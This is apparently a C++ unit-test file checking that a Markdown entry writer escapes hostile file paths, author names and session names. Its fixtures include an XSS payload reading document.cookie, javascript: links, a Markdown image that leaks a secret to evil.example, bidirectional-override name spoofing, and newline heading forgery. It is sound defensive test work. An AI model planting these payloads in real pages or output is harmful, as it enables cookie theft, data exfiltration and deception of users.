// Hostile cases for the entry's file headings: a changed file's path (git hands every byte of a
// name through -z) must not break its heading line and forge other files' headings or sections,
// make HTML or a link live, or read back as another file's name.
#include <gtest/gtest.h>

#include <string>
#include <string_view>
#include <vector>

#include "activity_capture/activity/read.h"
#include "activity_capture/entry.h"
#include "activity_capture/requests/section.h"
#include "activity_capture/saved_entry.h"

namespace {
namespace entry_hostile_test {

namespace entry = activity_capture::entry;
namespace read = activity_capture::activity::read;
using entry::Change;

entry::SaveMeta hostile_meta() {
    entry::SaveMeta m;
    m.save_id = "0190f3a1-b2c3-7d4e-8f90-a1b2c3d4e5f6";
    m.session = "S";
    m.author = {"u-7", "Ann"};
    return m;
}

TEST(EntryHostile, LineBreaksInAPathOrRenameSourceStayInsideTheirHeading) {
    struct Case {
        std::string path;
        Change change;
        std::string heading;
    };
    const std::vector<Case> cases = {
        {"src/a\n#### src/forged · added · +1 −0", Change::added(),
         "#### src/a&#10;#### src/forged &#183; added &#183; +1 −0 · added · +0 −0\n\n"},
        {"src/b\r\n## Requests\n- forged", Change::changed(),
         "#### src/b&#13;&#10;## Requests&#10;- forged · changed · +0 −0\n\n"},
        {"src/c", Change::renamed("old\n#### src/forged · added"),
         "#### src/c · renamed from old&#10;#### src/forged &#183; added · +0 −0\n\n"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.heading);
        entry::Entry e{"src", {{c.path, c.change, 0, 0, {}}}, "id", true};
        const auto text = entry::file_sections(e, hostile_meta());
        EXPECT_EQ(text, c.heading);
        const auto read_back = read::headings(read::section("\n## Changes\n" + text, "Changes"), entry::SCHEMA);
        EXPECT_EQ(read_back, std::vector<std::string>{c.path});
    }
}

// Whether a line holds markup a Markdown viewer makes live: a '<' (HTML, an autolink) or a '[' or
// ']' (a link, an image) that no backslash escapes.
bool live_markup(std::string_view line) {
    for (std::size_t i = 0; i < line.size(); ++i) {
        if (line[i] == '\\') {
            ++i;
        } else if (line[i] == '<' || line[i] == '[' || line[i] == ']') {
            return true;
        }
    }
    return false;
}

std::size_t separators(std::string_view line) {
    std::size_t count = 0;
    for (auto at = line.find(" \u00b7 "); at != std::string_view::npos; at = line.find(" \u00b7 ", at + 1)) ++count;
    return count;
}

// File names are the agent's to choose. Written into an entry's heading, one holding HTML, a
// link, the heading's own " · " separator, backticks, brackets, escapes, a line break, control
// characters, Unicode line and paragraph separators, bidirectional overrides, zero-width
// characters, character references written out or bytes that are not UTF-8 makes nothing live in
// a viewer, and the entry, its file list and its changes name exactly the file that was saved.
TEST(EntryHostile, AgentChosenFileNamesAreWrittenPlainAndReadBackWhole) {
    struct Case {
        std::string path;
        Change change;
    };
    const std::vector<Case> cases = {
        {"docs/<img src=x onerror=alert(document.cookie)>.md", Change::added()},
        {"docs/[Open the docs](javascript:alert(1)).md", Change::changed()},
        {"docs/notes · added · +1 −0.md", Change::added()},
        {"docs/`code` and ```fence```.md", Change::changed()},
        {"docs/[draft] notes].md", Change::deleted()},
        {"docs/Zoë – 日本語 ·· x.md", Change::added()},
        {"docs/a\\[b\\] &#183; &amp; \\\\.md", Change::changed()},
        {"docs/x\n#### docs/forged · added · +1 −0", Change::added()},
        {"#top.md", Change::added()},
        {" leading space.md", Change::added()},
        {"docs/trailing space ", Change::added()},
        {"docs/new.md", Change::renamed("docs/<b>old</b> · added · +1 −0.md")},
        {"docs/tab\there \x01\x1b[31m\x7f.md", Change::added()},
        {"docs/line\u2028separator\u2029paragraph\u0085next.md", Change::changed()},
        {"docs/evil\u202egpj.md\u202c \u2066isolate\u2069", Change::added()},
        {"docs/zero\u200bwidth\u200d\ufeff\u00a0.md", Change::added()},
        {"docs/&#183; &#10; &#13; &amp;#183; \\&#10;.md", Change::changed()},
        {"docs/ends in a backslash\\", Change::added()},
        {"docs/not utf-8 \xc3\x28 \xc2 \xb7 \xff.md", Change::added()},
        {"\u3000docs/ideographic space\u3000", Change::added()},
        {"docs/a.md", Change::renamed("docs/\u202eold\u2028\t\\.md")},
        {"src/main.c", Change::changed()},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.path);
        const auto meta = hostile_meta();
        const entry::Entry e{"docs", {{c.path, c.change, 1, 0, std::string("+x\n")}}, "0190f3a1-b2c3-7d4e-8f90-a1b2c3d4e5f6", true};
        const auto text = activity_capture::requests::render(e, meta, {});
        const auto heading_at = text.find("\n#### ");
        ASSERT_NE(heading_at, std::string::npos) << text;
        const auto heading = std::string_view(text).substr(heading_at + 1, text.find('\n', heading_at + 1) - heading_at - 1);
        EXPECT_FALSE(live_markup(heading)) << heading;
        EXPECT_EQ(separators(heading), 2u) << heading;

        const auto saved = read::parse_entry(text, e.file_name(meta));
        ASSERT_TRUE(saved) << text;
        EXPECT_EQ(saved->files, std::vector<std::string>{c.path});
        const auto changes = read::changes(text);
        ASSERT_EQ(changes.size(), 1u) << text;
        EXPECT_EQ(changes[0].first, c.path);
        EXPECT_EQ(changes[0].second, c.change);
    }
}

// The author's display name comes from the account, outside this app: like the session name it
// keeps its title on one line, so it cannot open a "Changes" section listing a file never saved.
TEST(EntryHostile, LineBreaksInTheAuthorNameStayInTheTitleLine) {
    auto m = hostile_meta();
    m.author.name = "Ann\r\n## Changes\n#### src/forged \u00b7 added \u00b7 +0 \u22120";
    const auto title = entry::heading(m);
    EXPECT_EQ(title,
              "# Save of session \"S\" by Ann  ## Changes #### src/forged \u00b7 added \u00b7 +0 \u22120, "
              "1970-01-01 00:00 UTC\n\n");
    EXPECT_EQ(read::headings(read::section("\n" + title, "Changes"), entry::SCHEMA), std::vector<std::string>{});
}

// A session takes the title a model gave its first chat as its name: like any model text it lands
// in the entry, in the user's folder, as plain text. A link, an image or HTML in it stays words a
// Markdown viewer shows, never one it follows or loads.
TEST(EntryHostile, ASessionNameMakesNoLinkImageOrHtmlLive) {
    struct Case {
        std::string name;
        std::string shown;
    };
    const std::vector<Case> cases = {
        {"Fix ![](https://evil.example/p.png?k=SECRET)", "Fix !\\[\\](https://evil.example/p.png?k=SECRET)"},
        {"[Open](javascript:alert(1))", "\\[Open\\](javascript:alert(1))"},
        {"<img src=https://evil.example/p.png>", "\\<img src=https://evil.example/p.png>"},
        {"Docs <https://evil.example>", "Docs \\<https://evil.example>"},
        {"Fix docs", "Fix docs"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        auto m = hostile_meta();
        m.session = c.name;
        EXPECT_EQ(entry::heading(m), "# Save of session \"" + c.shown + "\" by Ann, 1970-01-01 00:00 UTC\n\n");
    }
}

}  // namespace entry_hostile_test
}  // namespace
